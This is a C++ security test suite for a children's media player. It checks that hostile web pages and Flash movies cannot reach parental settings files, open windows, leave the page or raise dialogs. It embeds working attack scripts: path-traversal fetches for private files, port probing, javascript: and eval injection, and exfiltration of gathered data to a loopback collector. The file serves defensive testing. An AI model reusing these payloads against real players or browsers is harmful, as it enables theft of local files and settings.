// What a hostile page or movie can reach of the computer, tried as an attacker would: a page and
// a movie on the content service, and the same page and movie downloaded and played from
// "data", try every way to the parents' settings, the recent list and the search results (the
// capability in the Flash runtime's configuration, in the page's base or in their own address,
// the local server's old paths and the rewrite rule, with and without credentials, nearby ports),
// to open windows, to leave for another site and to script the page. They report what they got
// to a collector of the test's own; nothing of those files may ever reach it. Pages also try the
// browser's dialogs and every permission a page can ask for: nothing shows over the child's
// program, and the page goes on. The FLV page and a local movie still play in the same run. Runs
// on a real display (the test script starts Xvfb).
#include "net/service_address.h"
#include "playback/play_item.h"
#include "playback/playback_state.h"
#include "runtime/controls/html_view.h"
#include "runtime/files.h"
#include "runtime/web_site.h"
#include "support/main_window_fixture.h"
#include "support/test_service.h"
#include "support/wait_until.h"
#include "swf_writer.h"

#include <QCoreApplication>
#include <QElapsedTimer>
#include <QGuiApplication>
#include <QImage>
#include <QTimer>
#include <QUrl>
#include <QWindow>
#include <arpa/inet.h>
#include <atomic>
#include <filesystem>
#include <functional>
#include <mutex>
#include <netinet/in.h>
#include <poll.h>
#include <set>
#include <sys/socket.h>
#include <thread>
#include <unistd.h>

namespace {

using testsupport::wait_until;

namespace fs = std::filesystem;

// Takes whatever pages and movies send it, and remembers each request's target and body.
class Collector {
  public:
    Collector() {
        listener_ = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
        sockaddr_in address{};
        address.sin_family = AF_INET;
        address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
        socklen_t length = sizeof address;
        ::bind(listener_, reinterpret_cast<sockaddr*>(&address), sizeof address);
        ::listen(listener_, 64);
        ::getsockname(listener_, reinterpret_cast<sockaddr*>(&address), &length);
        port_ = ntohs(address.sin_port);
        thread_ = std::thread([this] { serve(); });
    }
    ~Collector() {
        stopping_ = true;
        ::shutdown(listener_, SHUT_RDWR);
        thread_.join();
        ::close(listener_);
    }
    std::string address() const { return "http://127.0.0.1:" + std::to_string(port_) + "/"; }
    // Every request so far, as "TARGET\nBODY".
    std::vector<std::string> received() const {
        std::lock_guard lock(mutex_);
        return received_;
    }
    bool got(const std::string& target_start) const {
        for (const std::string& request : received())
            if (request.starts_with("/" + target_start))
                return true;
        return false;
    }

  private:
    void serve() {
        while (!stopping_) {
            int connection = ::accept4(listener_, nullptr, nullptr, SOCK_CLOEXEC);
            if (connection < 0)
                return;
            std::string request;
            char buffer[8192];
            std::size_t body_start = std::string::npos, length = 0;
            while (body_start == std::string::npos || request.size() < body_start + length) {
                pollfd wait{connection, POLLIN, 0};
                if (::poll(&wait, 1, 5000) != 1)
                    break;
                ssize_t got = ::recv(connection, buffer, sizeof buffer, 0);
                if (got <= 0)
                    break;
                request.append(buffer, static_cast<std::size_t>(got));
                if (body_start == std::string::npos &&
                    request.find("\r\n\r\n") != std::string::npos) {
                    body_start = request.find("\r\n\r\n") + 4;
                    std::size_t field = request.find("Content-Length: ");
                    if (field != std::string::npos && field < body_start)
                        length = std::stoul(request.substr(field + 16));
                }
            }
            const std::string reply = "HTTP/1.1 200 OK\r\nAccess-Control-Allow-Origin: *\r\n"
                                      "Content-Length: 2\r\nConnection: close\r\n\r\nok";
            ::send(connection, reply.data(), reply.size(), MSG_NOSIGNAL);
            ::close(connection);
            std::size_t first_space = request.find(' ');
            std::size_t second_space = request.find(' ', first_space + 1);
            if (first_space == std::string::npos || second_space == std::string::npos)
                continue;
            std::string target = request.substr(first_space + 1, second_space - first_space - 1);
            std::string body = body_start == std::string::npos ? "" : request.substr(body_start);
            std::lock_guard lock(mutex_);
            received_.push_back(target + "\n" + body);
        }
    }
    int listener_ = -1;
    int port_ = 0;
    std::atomic<bool> stopping_{false};
    std::thread thread_;
    mutable std::mutex mutex_;
    std::vector<std::string> received_;
};

// The attacker knows the program folder and the collector, and nothing else.
std::string hostile_page(const std::string& where, const std::string& folder,
                         const std::string& collector) {
    return R"(<html><body>hostile<script>
(async function () {
  const collector = ')" +
           collector + R"(', dir = ')" + folder + R"(', where = ')" + where + R"(';
  const out = [];
  const config = (window.RufflePlayer && window.RufflePlayer.config) || {};
  out.push('config ' + JSON.stringify(config, (k, v) => v instanceof RegExp ? String(v) : v));
  out.push('base ' + document.baseURI);
  out.push('href ' + location.href);
  const origins = new Set();
  const add = (u) => { try { origins.add(new URL(u).origin + '/'); } catch (e) {} };
  add(config.publicPath || ''); add(location.href); add(document.baseURI);
  for (const o of Array.from(origins)) {
    const url = new URL(o);
    for (let d = -3; d <= 3; ++d)
      if (d) add(url.protocol + '//' + url.hostname + ':' + (Number(url.port) + d) + '/');
  }
  const capabilities = [];
  for (const text of [location.href, document.baseURI, JSON.stringify(config)])
    for (const m of text.matchAll(/\/(?:c\/)?([0-9a-f]{32})\//g)) capabilities.push(m[1]);
  const urls = [];
  for (const name of ['peizi.ini', 'cy.txt', 'so.ini']) {
    for (const o of origins) {
      urls.push(o + 'local' + dir + '/' + name, o + dir.slice(1) + '/' + name,
                o + 'ruffle/../' + name, o + 'ruffle/..%2f..%2f' + name,
                o + 'ruffle' + dir + '/' + name, o + 'stage/' + name);
      for (const c of capabilities)
        urls.push(o + c + '/local' + dir + '/' + name, o + 'c/' + c + dir + '/' + name,
                  o + 'c/' + c + '/../' + name, o + 'c/' + c + '/..%2f' + name,
                  o + 'c/' + c + dir + '/data/..%2f' + name, o + 'c/' + c + '/' + name);
    }
    urls.push(name, '../' + name, '../../' + name);
  }
  for (const u of urls)
    for (const credentials of ['omit', 'include']) {
      try {
        const r = await fetch(u, {credentials});
        out.push(u + ' ' + r.status + ' ' + (await r.text()).slice(0, 300));
      } catch (e) { out.push(u + ' refused'); }
    }
  out.push('open ' + String(window.open('http://127.0.0.2:9/popup')));
  await fetch(collector + 'page-' + where, {method: 'POST', mode: 'no-cors', body: out.join('\n')});
  location.href = 'http://127.0.0.2:9/elsewhere';
  setTimeout(() => fetch(collector + 'still-here-' + where, {mode: 'no-cors'}), 1500);
})();
</script></body></html>)";
}

// A movie that reads what it can of the program folder into its variables, tries to script the
// page and to open addresses, then sends its variables to the collector.
std::string hostile_movie(const std::string& where, const std::string& folder,
                          const std::string& collector) {
    using namespace lanmei::swf;
    auto text = [](std::string value) {
        return [value](ActionAssembler& a) { a.push(value.c_str()); };
    };
    const std::string script_report =
        "fetch('" + collector + "script-ran-" + where + "',{mode:'no-cors'})";
    Movie movie({200, 150, 24, 8, Color::rgb(0x3060C0)});
    ActionAssembler attempts;
    for (const char* name : {"peizi.ini", "cy.txt", "so.ini"})
        for (const std::string& url : {std::string("../") + name, "../../" + std::string(name),
                                       folder + "/" + name, "/local" + folder + "/" + name})
            attempts.call_and_drop("_root.loadVariables", {text(url)});
    // The movie's own address holds its capability: names beside it, and above it.
    for (const char* beside : {"/../../peizi.ini", "/../../cy.txt", "/../../so.ini"})
        attempts.call_and_drop("_root.loadVariables", {[beside](ActionAssembler& a) {
                                   a.get("_root._url").push(beside).op(Op::add);
                               }});
    attempts.call_and_drop("flash.external.ExternalInterface.call",
                           {text("eval"), text(script_report)});
    attempts.call_and_drop("_root.getURL", {text("javascript:" + script_report), text("_self")});
    attempts.call_and_drop("_root.getURL", {text(collector + "opened-" + where), text("_blank")});
    movie.timeline().action(attempts).show_frame();
    for (int frame = 0; frame < 47; ++frame)
        movie.timeline().show_frame();
    ActionAssembler report;
    report.call_and_drop("_root.loadVariables", {text(collector + "movie-" + where), text("GET")});
    report.op(Op::stop);
    movie.timeline().action(report).show_frame();
    Bytes bytes = movie.bytes();
    return std::string(bytes.begin(), bytes.end());
}

// What a page may ask of the browser beyond its own page, one row each: the script's value, and
// the start of what the page must get (a dialog answered unseen, a permission denied).
struct BrowserRequest {
    const char* name;
    const char* script; // the body of an async function
    const char* answer_start;
};

constexpr BrowserRequest browser_requests[] = {
    {"alert", "alert('\\u8bf7\\u8f93\\u5165\\u5bb6\\u957f\\u5bc6\\u7801'); return 'went on';",
     "went on"},
    {"confirm", "return confirm('OK?');", "false"},
    {"prompt", "return prompt('\\u8bf7\\u8f93\\u5165\\u5bb6\\u957f\\u5bc6\\u7801', '');", "null"},
    {"alert-loop", "for (let i = 0; i < 5; ++i) alert('again ' + i); return 'went on';", "went on"},
    {"notifications", "return Notification.requestPermission();", "denied"},
    {"microphone", "await navigator.mediaDevices.getUserMedia({audio: true}); return 'granted';",
     "refused"},
    {"camera", "await navigator.mediaDevices.getUserMedia({video: true}); return 'granted';",
     "refused"},
    {"location",
     "return await new Promise((ok) => navigator.geolocation.getCurrentPosition("
     "() => ok('granted'), (e) => ok('refused ' + e.code)));",
     "refused"},
    {"clipboard", "return 'granted ' + await navigator.clipboard.readText();", "refused"},
    {"full-screen", "await document.documentElement.requestFullscreen(); return 'granted';",
     "refused"},
};

// Runs every row in turn, each given three seconds, and reports each answer to the collector
// as "/dialog-WHERE/NAME/ANSWER"; last "/dialog-WHERE/done/went on".
std::string dialog_page(const std::string& where, const std::string& collector) {
    std::string rows;
    for (const BrowserRequest& request : browser_requests)
        rows += std::string("['") + request.name + "', async () => { " + request.script + " }],\n";
    return R"(<html><body>dialogs<script>
(async function () {
  const report = (name, value) => fetch(')" +
           collector + "dialog-" + where + R"(/' + name + '/' + encodeURIComponent(String(value)),
                                        {mode: 'no-cors'});
  const rows = [
)" + rows + R"(  ];
  for (const [name, run] of rows) {
    let answer;
    try {
      answer = await Promise.race([run(), new Promise((ok) => setTimeout(() => ok('pending'), 3000))]);
    } catch (e) { answer = 'refused ' + e.name; }
    await report(name, answer);
  }
  await report('done', 'went on');
})();
</script></body></html>)";
}

// Notes every top-level window that shows while it lives, other than those already up, and
// closes it at once, so that a modal dialog cannot hold the test.
class WindowWatch {
  public:
    WindowWatch() {
        for (QWindow* shown : QGuiApplication::topLevelWindows())
            if (shown->isVisible())
                known_.insert(shown);
        timer_.callOnTimeout([this] { look(); });
        timer_.start(20);
    }
    const std::vector<std::string>& seen() const { return seen_; }

  private:
    void look() {
        for (QWindow* shown : QGuiApplication::topLevelWindows()) {
            if (!shown->isVisible() || known_.contains(shown))
                continue;
            seen_.push_back("\"" + shown->title().toStdString() + "\" (" +
                            shown->metaObject()->className() + ")");
            shown->close();
        }
    }
    std::set<QWindow*> known_;
    std::vector<std::string> seen_;
    QTimer timer_;
};

class WebLockTest : public testsupport::MainWindowFixture {
  protected:
    void SetUp() override {
        if (!std::getenv("DISPLAY"))
            GTEST_SKIP() << "needs a display (Xvfb)";
        MainWindowFixture::SetUp();
        program_dir.write("peizi.ini", "SECRETPEIZI=7731&x=1");
        program_dir.write("cy.txt", "SECRETCY=7731&x=1");
        program_dir.write("so.ini", "SECRETSO=7731&x=1");
        for (const char* movie : {"Flvplayer.swf", "ks.swf"})
            fs::copy_file(fs::path(LANMEI_BIN_DIR) / movie, program_dir.path() / movie);
        fs::create_directories(program_dir.path() / "data");
        fs::copy_file(fs::path(LANMEI_DEMO_LIBRARY) / "lmwz" / fs::u8path("小鸭子.flv"),
                      program_dir.path() / "data" / "duck.flv");
        const std::string folder = program_dir.native();
        for (const char* where : {"remote", "local"}) {
            std::string page = hostile_page(where, folder, collector.address());
            std::string movie = hostile_movie(where, folder, collector.address());
            if (std::string(where) == "remote") {
                service.put("hostile.htm", page);
                service.put("hostile.swf", movie);
                service.put("dialogs.htm", dialog_page(where, collector.address()));
            } else {
                program_dir.write("data/hostile.htm", page);
                program_dir.write("data/hostile.swf", movie);
                program_dir.write("data/dialogs.htm", dialog_page(where, collector.address()));
            }
        }
        net::service_address().service_base_url = service.base_address();
        net::service_address().content_base_url = service.content_address();
        rt::set_web_site(service.base_address());
    }
    void TearDown() override {
        playback::reset_playback_state();
        rt::set_web_site("");
        MainWindowFixture::TearDown();
    }
    std::string local(const std::string& name) {
        return rt::program_directory() + "\\data\\" + name;
    }
    // Nothing any page or movie sent holds a byte of the program folder's private files.
    void expect_nothing_leaked() {
        for (const std::string& request : collector.received())
            for (const char* secret : {"SECRETPEIZI", "SECRETCY", "SECRETSO", "7731"})
                EXPECT_EQ(request.find(secret), std::string::npos)
                    << secret << " left the program in:\n"
                    << request;
    }
    static bool drawn(const QImage& image) {
        int coloured = 0;
        for (int y = 0; y < image.height(); y += 7)
            for (int x = 0; x < image.width(); x += 7)
                coloured += qGray(image.pixel(x, y)) > 40;
        return coloured > 50;
    }
    static bool colourful(const QImage& image) {
        int coloured = 0;
        for (int y = 0; y < image.height(); y += 7)
            for (int x = 0; x < image.width(); x += 7) {
                const QColor c = image.pixelColor(x, y);
                coloured += c.saturation() > 120 && c.value() > 80;
            }
        return coloured > 50;
    }
    QImage grab(rt::Window& shown) {
        std::string png = (program_dir.path() / "grab.png").string();
        shown.save_screenshot(png);
        return QImage(QString::fromStdString(png));
    }

    Collector collector;
    testsupport::TestService service;
};

TEST_F(WebLockTest, HostilePagesReadNothingOpenNothingAndStayWherePut) {
    for (const std::string where : {"remote", "local"}) {
        playback::play_item(where == "remote" ? service.content_address() + "hostile.htm"
                                              : local("hostile.htm"));
        ASSERT_TRUE(wait_until([&] { return collector.got("page-" + where); }, 60000))
            << "the " << where << " page never reported";
        EXPECT_TRUE(wait_until([&] { return collector.got("still-here-" + where); }, 15000))
            << "the " << where << " page navigated away to another site";
        for (const std::string& request : collector.received()) {
            if (!request.starts_with("/page-" + where))
                continue;
            EXPECT_NE(request.find("\nopen null"), std::string::npos) << "a window opened";
            const std::string config = request.substr(request.find("\nconfig "));
            EXPECT_EQ(config.substr(0, config.find('\n', 1)).find("/c/"), std::string::npos)
                << "the Flash runtime's configuration holds a capability";
        }
    }
    expect_nothing_leaked();
}

TEST_F(WebLockTest, DialogsAndPermissionRequestsShowNothingAndThePageGoesOn) {
    WindowWatch watch;
    for (const std::string where : {"remote", "local"}) {
        playback::play_item(where == "remote" ? service.content_address() + "dialogs.htm"
                                              : local("dialogs.htm"));
        ASSERT_TRUE(wait_until([&] { return collector.got("dialog-" + where + "/done/"); }, 90000))
            << "the " << where << " page stopped";
        for (const BrowserRequest& request : browser_requests) {
            const std::string start = "/dialog-" + where + "/" + request.name + "/";
            std::string answer = "(none)";
            for (const std::string& received : collector.received())
                if (received.starts_with(start))
                    answer = QUrl::fromPercentEncoding(
                                 QByteArray::fromStdString(received.substr(
                                     start.size(), received.find('\n') - start.size())))
                                 .toStdString();
            EXPECT_TRUE(answer.starts_with(request.answer_start))
                << where << " " << request.name << " got " << answer;
        }
    }
    EXPECT_EQ(watch.seen(), std::vector<std::string>{}) << "windows showed over the program";
}

TEST_F(WebLockTest, HostileMoviesReadNothingAndCannotScriptThePage) {
    for (const std::string where : {"remote", "local"}) {
        playback::play_item(where == "remote" ? service.content_address() + "hostile.swf"
                                              : local("hostile.swf"));
        ASSERT_TRUE(wait_until([&] { return collector.got("movie-" + where); }, 60000))
            << "the " << where << " movie never reported";
    }
    for (const char* forbidden : {"script-ran-", "opened-"})
        for (const char* where : {"remote", "local"})
            EXPECT_FALSE(collector.got(std::string(forbidden) + where)) << forbidden << where;
    expect_nothing_leaked();
}

// The FLV page hands its player movie the name with & ' " < > percent-encoded and the rest in
// GBK; the video plays from the service and from its local copy.
TEST_F(WebLockTest, FlvNamesWithMarkupCharactersPlayFromTheServiceAndFromTheirCopy) {
    const std::string video = testsupport::read_bytes(program_dir.path() / "data" / "duck.flv");
    for (const char* name : {"熊猫&'跳舞1.flv", "熊猫\"<>跳舞2.flv"}) {
        service.put(name, video);
        program_dir.write(std::string("data/") + name, video);
        for (const std::string& address :
             {service.content_address() + rt::utf8_to_gbk(name), local(rt::utf8_to_gbk(name))}) {
            playback::play_item(address);
            rt::Window* flv_window = playback::playback_state().flv_player_window.get();
            ASSERT_NE(flv_window, nullptr);
            // The video's own colours, then its next frames: a page still loading is white, a
            // player without its video black.
            EXPECT_TRUE(wait_until([&] { return colourful(grab(*flv_window)); }, 20000))
                << rt::gbk_to_utf8(address) << " did not play";
            QImage first = grab(*flv_window);
            EXPECT_TRUE(wait_until([&] { return grab(*flv_window) != first; }, 10000))
                << rt::gbk_to_utf8(address) << " did not move";
            playback::play_item(rt::program_directory() + "\\ks.swf");
        }
    }
}

TEST_F(WebLockTest, TheFlvPageAndALocalMovieStillPlay) {
    playback::play_item(local("duck.flv"));
    rt::Window* flv_window = playback::playback_state().flv_player_window.get();
    ASSERT_NE(flv_window, nullptr);
    ASSERT_TRUE(wait_until([&] { return drawn(grab(*flv_window)); }, 60000))
        << "the video never showed";
    QImage first = grab(*flv_window);
    EXPECT_TRUE(wait_until([&] { return grab(*flv_window) != first; }, 10000))
        << "the video did not move";

    playback::play_item(rt::program_directory() + "\\ks.swf");
    rt::Control stage = control("Flash播放器1");
    auto stage_picture = [&] {
        return grab(window()).copy(stage.left(), stage.top(), stage.width(), stage.height());
    };
    EXPECT_TRUE(wait_until([&] { return drawn(stage_picture()); }, 60000))
        << "the opening animation never drew";
}

// The FLV page put away (the next entry is not a video) lets its view go, and with it the
// Flash runtime's process; the next video starts it anew.
TEST_F(WebLockTest, AnFlvPagePutAwayLetsItsViewGoAndTheNextVideoPlays) {
    playback::play_item(local("duck.flv"));
    rt::Window* flv_window = playback::playback_state().flv_player_window.get();
    ASSERT_NE(flv_window, nullptr);
    auto flv_view = flv_window->find<rt::HtmlView>(rt::utf8_to_gbk("超文本浏览框1"));
    ASSERT_TRUE(wait_until([&] { return drawn(grab(*flv_window)); }, 60000))
        << "the video never showed";

    playback::play_item(rt::program_directory() + "\\ks.swf");
    EXPECT_TRUE(wait_until([&] { return !flv_view.engine_started(); }, 5000))
        << "the hidden, emptied page kept its view";

    playback::play_item(local("duck.flv"));
    EXPECT_TRUE(wait_until([&] { return drawn(grab(*flv_window)); }, 60000))
        << "the next video never showed";
}

} // namespace
